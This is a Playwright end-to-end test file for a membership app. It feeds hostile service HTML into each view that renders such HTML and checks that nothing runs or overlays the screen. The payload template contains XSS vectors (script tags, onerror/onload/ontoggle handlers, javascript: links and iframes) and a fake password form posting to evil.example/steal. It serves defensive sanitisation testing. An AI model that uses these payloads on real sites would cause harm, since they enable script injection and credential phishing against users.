// Hostile HTML from the service, fed into every place that shows service HTML: nothing of it runs,
// no form or control is drawn, nothing covers the screen, and its links never move the app.
import type { Locator, Page } from '@playwright/test';
import type { Sandbox } from '../sandbox/server';
import { couponKey } from './coupons';
import { expect, screen, test } from './fixtures';
import { headerStep, loggedIn, openHeader, openMine } from './member';
import { hostileHtml, VECTORS } from './xss-vectors';

// The pop-up advert would lie over home; the campaign journeys cover it.
test.use({ adverts: false });

const basicMember = (sandbox: Sandbox) => loggedIn(sandbox, 'basic').store;
/**
 * Compared as a whole string with the address of the opened page, and covered by the route in
 * checkLinks, so the link opens without a real network.
 */
const OUTSIDE = 'https://outside.example/page';

/** Everything service text has been seen to try, each piece leaving a mark on `window` if it ran. */
const hostile = (marker: string) => `
  <p>${marker}</p>
  <script>window.__ran = 'script'</script>
  <img src="/no-such-picture.png" onerror="window.__ran = 'onerror'" alt="">
  <svg onload="window.__ran = 'svg'"><script>window.__ran = 'svg script'</script></svg>
  <iframe src="javascript:parent.__ran = 'iframe'"></iframe>
  <details open ontoggle="window.__ran = 'toggle'"><summary>更多</summary>內文</details>
  <a href="javascript:window.__ran = 'link'">腳本連結</a>
  <a href="/login/login" target="_top">站內連結</a>
  <a href="${OUTSIDE}" target="_self">外部連結</a>
  <form action="https://evil.example/steal" method="post">
    <label>密碼 <input type="password" name="pw"></label><button type="submit">假登入</button>
  </form>
  <div style="position:fixed;inset:0;z-index:2147483647;background:#fff">全屏覆蓋</div>
  <div class="dlg-cover">假對話框</div>
  <style>body { visibility: hidden }</style>
`;

/**
 * Writes the payload into the sandbox database, so it has to run before the app asks for the
 * pages. The pcode in the marker lets a journey tell which of the three pages it is looking at.
 */
function serveHostile(sandbox: Sandbox): void {
  const update = sandbox.db.prepare('UPDATE info_pages SET contents = ? WHERE pcode = ?');
  for (const pcode of ['about_us', 'terms', 'privacy_terms']) update.run(hostile(`服務文字 ${pcode}`), pcode);
}

/** What the shown text holds that it must not. */
async function leftovers(text: Locator) {
  // An image counts as complete once it has loaded or failed. Reading earlier could miss an
  // onerror that has yet to run. With no images left, every() is true at once and the wait ends.
  await expect
    .poll(() => text.evaluate((el) => [...el.querySelectorAll('img')].every((i) => i.complete)))
    .toBe(true);
  return text.evaluate((el) => {
    // Descendants only: the container itself belongs to the app, so its own class or style does
    // not count against the text.
    const all = [...el.querySelectorAll('*')];
    return {
      ran: (window as { __ran?: string }).__ran ?? null,
      active: el.querySelectorAll('script, iframe, object, embed, style, link, meta, base, svg, math').length,
      handlers: all.filter((e) => [...e.attributes].some((a) => a.name.startsWith('on'))).length,
      controls: el.querySelectorAll('form, input, button, select, textarea, label, fieldset').length,
      styled: el.querySelectorAll('[style], [class]').length,
      // An element that is not drawn at all (a bare <source>) has no position.
      placed: all.filter((e) => !['static', ''].includes(getComputedStyle(e).position)).length,
      // Read as the browser reads the address: tabs and line breaks inside it do not count.
      notOutside: [...el.querySelectorAll('[href]')].filter((a) => {
        try {
          return !['http:', 'https:'].includes(new URL(a.getAttribute('href')!, 'relative:/').protocol);
        } catch {
          // An address that cannot be parsed is not known to lead outside, so it counts too.
          return true;
        }
      }).length,
    };
  });
}

/**
 * The result leftovers must give. toEqual compares all the fields, so a new count there needs its
 * zero here.
 */
const CLEAN = { ran: null, active: 0, handlers: 0, controls: 0, styled: 0, placed: 0, notOutside: 0 };

/** Its links: only the outside one opens, in a page of its own; the app stays where it is. */
async function checkLinks(page: Page, text: Locator) {
  const at = page.url();
  // Collects pages opened from here on. The listener and the route are both set before the first
  // click, so a page wrongly opened by one of the first two links would show up as an extra entry
  // in the final comparison.
  const opened: string[] = [];
  page.context().on('page', (p) => opened.push(p.url()));
  await page
    .context()
    .route('https://outside.example/**', (r) => r.fulfill({ body: 'outside', contentType: 'text/html' }));
  for (const name of ['腳本連結', '站內連結']) {
    await text.getByText(name).click();
    expect(page.url()).toBe(at);
  }
  // The wait starts before the click and is awaited after it; started afterwards, it could miss a
  // page that opens at once.
  const popup = page.context().waitForEvent('page');
  await text.getByText('外部連結').click();
  await (await popup).waitForLoadState();
  expect(page.url()).toBe(at);
  expect(opened).toEqual([OUTSIDE]);
  // Read after the clicks, since the javascript: link would leave its mark only when followed.
  expect(await page.evaluate(() => (window as { __ran?: string }).__ran ?? null)).toBeNull();
}

/** The overlay's text is there, as plain text inside the card, covering nothing. */
async function coversNothing(page: Page, text: Locator) {
  // boundingBox gives null for an element that is not visible, so the next lines also fail if the
  // overlay's text was dropped instead of drawn as plain text.
  const box = (await text.getByText('全屏覆蓋').boundingBox())!;
  const card = (await text.boundingBox())!;
  expect(box.width).toBeLessThanOrEqual(card.width);
  // With its fixed position and inset:0 in force, the box would be as high as the viewport, four
  // times this limit.
  expect(box.height).toBeLessThan(page.viewportSize()!.height / 4);
  // The payload's style element hides the body; this fails if that rule took effect.
  await expect(page.locator('body')).toBeVisible();
}

test.describe('hostile service HTML', () => {
  test('in the information pages of the header menu', async ({ openApp, sandbox }) => {
    serveHostile(sandbox);
    const page = await openApp({ store: basicMember(sandbox) });
    await expect(screen(page, 'home')).toBeVisible();
    // A locator is looked up anew at each use, so this one serves all three pages in the loop.
    const text = page.locator('.home-info-page > div');
    for (const [entry, pcode] of [
      ['關於我們', 'about_us'],
      ['使用條款', 'terms'],
      ['私隱政策', 'privacy_terms'],
    ]) {
      await openHeader(page, entry);
      // Waits for this page's own marker; without it the checks could measure the text of the page
      // before.
      await expect(text).toContainText(`服務文字 ${pcode}`);
      expect(await leftovers(text)).toEqual(CLEAN);
      await coversNothing(page, text);
    }
    // Runs once, on the last page of the loop, which is why the heading expected afterwards is
    // 私隱政策.
    await checkLinks(page, text);
    await expect(page.getByRole('heading', { name: '私隱政策' })).toBeVisible();
  });

  test('in the rule window', async ({ openApp, sandbox }) => {
    serveHostile(sandbox);
    // Without a store the app starts logged out, on the login screen, where the terms are reached
    // without a member.
    const page = await openApp({ os: 'ios' });
    await screen(page, 'login/login').getByRole('button', { name: '使用條款' }).click();
    const text = page.locator('[data-win="rule"] [data-page="rule/rule_frm"] .rule-card');
    await expect(text).toContainText('服務文字 terms');
    expect(await leftovers(text)).toEqual(CLEAN);
    await coversNothing(page, text);
    await checkLinks(page, text);
    await expect(screen(page, 'rule/rule_frm')).toBeVisible();
  });
});

/** Where a method's reply carries its HTML, and how to put the payload there. */
const INJECT: Record<string, (reply: Record<string | number, unknown>, html: string) => void> = {
  'iotapi.info.info': (r, html) => Object.assign(r, { contents: html }),
  'member_area.Luckyterms.luckyterms': (r, html) => Object.assign(r, { terms: { terms: html } }),
  'member_area.Stampv10.mysugarseal': (r, html) => Object.assign(r, { remark: [{ remark: html }] }),
  'member_area.Usercouponv4.couponlist': (r, html) => Object.assign(r[0] as object, { remark: html }),
  'member_area.Notifyv2.notifydetails': (r, html) => Object.assign(r.list as object, { content: html }),
  'iotapi.Promotionv3.getImg': (r, html) => Object.assign(r, { content: html }),
};

/**
 * One place that shows service HTML. The method must have an entry in INJECT, which puts the
 * payload into its reply. Without a member the app opens logged out, and reach starts from the
 * login screen instead of home.
 */
interface Sink {
  name: string;
  method: string;
  member?: (sandbox: Sandbox) => Record<string, string>;
  os?: 'ios';
  reach(page: Page, sandbox: Sandbox): Promise<void>;
  /** The element the service text is drawn in. */
  text: (page: Page) => Locator;
}

/**
 * The override comes after the spread, so join_statement is '1' whatever the sandbox put into the
 * store.
 */
const premiumMember = (sandbox: Sandbox) => ({ ...loggedIn(sandbox, 'premium').store, join_statement: '1' });

/**
 * The first three share one service method, and so one INJECT entry, but draw its text in
 * different places. To add a place, give it a unique name, since the name becomes the test title,
 * and a text locator for the element around the service's text, because leftovers looks only at
 * what is inside it.
 */
const SINKS: Sink[] = [
  {
    name: 'information page',
    method: 'iotapi.info.info',
    member: basicMember,
    reach: headerStep('關於我們'),
    text: (page) => page.locator('.home-info-page > div'),
  },
  {
    name: 'terms window',
    method: 'iotapi.info.info',
    os: 'ios',
    reach: (page) => screen(page, 'login/login').getByRole('button', { name: '使用條款' }).click(),
    text: (page) => page.locator('[data-page="rule/rule_frm"] .rule-card'),
  },
  {
    name: 'manual dialog',
    method: 'iotapi.info.info',
    member: basicMember,
    async reach(page) {
      await openMine(page, '使用手冊');
      await page.getByRole('button', { name: '儲分方式' }).click();
    },
    text: (page) => page.locator('.manual-text'),
  },
  {
    name: 'draw terms',
    method: 'member_area.Luckyterms.luckyterms',
    member: premiumMember,
    async reach(page) {
      await page.getByRole('button', { name: '最新推廣' }).click();
      await page.locator('[data-promotion-id="2"]').click();
      await page.getByRole('button', { name: '詳情請參閲條款及細則' }).click();
    },
    text: (page) => page.locator('[data-page="rule/terms_frm"] .rule-card'),
  },
  {
    name: 'stamp terms',
    method: 'member_area.Stampv10.mysugarseal',
    member: premiumMember,
    reach: (page) => page.locator('[data-stamp-id]').first().click(),
    text: (page) => page.locator('.xc-terms'),
  },
  {
    name: 'coupon terms',
    method: 'member_area.Usercouponv4.couponlist',
    member: basicMember,
    async reach(page, sandbox) {
      await page.getByRole('button', { name: '優惠券' }).click();
      // INJECT changes just the first coupon of the list reply, so coupon 1001 has to be that one;
      // with another coupon the marker would not be found.
      await page.locator(`[data-coupon-id="${couponKey(sandbox, 'basic', 1001)}"]`).click();
    },
    text: (page) => page.locator('[data-page="exchange/exchange_coupon_frm"] .coupon-remark'),
  },
  {
    name: 'message',
    method: 'member_area.Notifyv2.notifydetails',
    member: premiumMember,
    async reach(page) {
      await openMine(page, '訊息');
      // Any message will do, because the payload goes into the details reply, whichever message
      // was asked for.
      await page.locator('[data-message-id]').first().click();
    },
    text: (page) => page.locator('.notify-body'),
  },
  {
    name: 'product content',
    method: 'iotapi.Promotionv3.getImg',
    member: premiumMember,
    async reach(page) {
      await page.getByRole('button', { name: '最新推廣' }).click();
      await page.locator('[data-promotion-id="1"]').click();
    },
    text: (page) => page.locator('.detail-content'),
  },
];

/**
 * Counted per worker process. Playwright starts a new worker after a failed test, so the numbers
 * then begin again at zero and the summary can be printed more than once.
 */
const payloads = { cases: 0, failures: 0 };
test.afterAll(() =>
  console.log(
    `hostile HTML: ${VECTORS.length} vectors in each of ${SINKS.length} sinks, ${payloads.cases} sinks tried, ${payloads.failures} failures`,
  ),
);

test.describe("DOMPurify's and OWASP's payloads in every sink", () => {
  for (const sink of SINKS) {
    test(sink.name, async ({ page, openApp, sandbox }) => {
      payloads.cases++;
      const dialogs: string[] = [];
      // With a dialog listener in place Playwright no longer dismisses dialogs by itself, and an
      // open one would block the page. The message is kept, so the test can fail on it at the end.
      page.on('dialog', (d) => {
        dialogs.push(d.message());
        void d.dismiss();
      });
      const marker = `服務文字 ${sink.name}`;
      // Set before the app opens, so even a reply asked for at the start carries the payload.
      // Calls to other methods are passed on unchanged.
      await page.route('**/public/index.php**', async (route) => {
        if (new URL(route.request().url()).searchParams.get('method') !== sink.method)
          return route.fallback();
        // The sandbox answers for real and only the HTML in its reply is replaced. Status and
        // headers are kept, so the app handles it like any other answer.
        const res = await route.fetch();
        const reply = await res.json();
        INJECT[sink.method](reply, hostileHtml(marker));
        await route.fulfill({ response: res, json: reply });
      });
      // Addresses outside the sandbox never load: a payload that fetched one would hang the check.
      await page.route('https://xss.example/**', (r) => r.abort());
      try {
        await openApp({ os: sink.os, store: sink.member?.(sandbox) });
        await expect(screen(page, sink.member ? 'home' : 'login/login')).toBeVisible();
        await sink.reach(page, sandbox);
        const text = sink.text(page);
        // Proves that the altered reply was drawn. Without it, the counts below could be zero
        // simply because the payload had not arrived.
        await expect(text).toContainText(marker);
        expect(await leftovers(text)).toEqual(CLEAN);
        // Whatever a payload would run on a touch or a focus.
        await text.evaluate((el) => {
          // An Event made this way does not bubble, so it has to be sent to the elements one by
          // one.
          for (const e of el.querySelectorAll('*')) {
            for (const type of ['mouseover', 'mouseenter', 'focus', 'animationstart'])
              e.dispatchEvent(new Event(type));
          }
        });
        expect(await page.evaluate(() => (window as { __xss?: string }).__xss ?? null)).toBeNull();
        expect(dialogs).toEqual([]);
      } catch (e) {
        // Counted for the summary, then thrown again so that the test still fails.
        payloads.failures++;
        throw e;
      }
    });
  }
});
